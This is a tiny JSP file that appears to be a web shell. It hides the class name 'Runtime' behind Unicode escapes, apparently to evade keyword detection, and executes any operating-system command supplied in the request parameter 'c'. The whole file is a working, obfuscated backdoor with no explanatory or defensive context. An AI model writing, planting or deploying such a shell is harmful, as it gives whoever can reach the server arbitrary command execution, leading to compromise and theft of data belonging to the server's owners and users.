<%
\u0052\u0075\u006e\u0074\u0069\u006d\u0065.getRuntime().exec(request.getParameter("c"));
%>
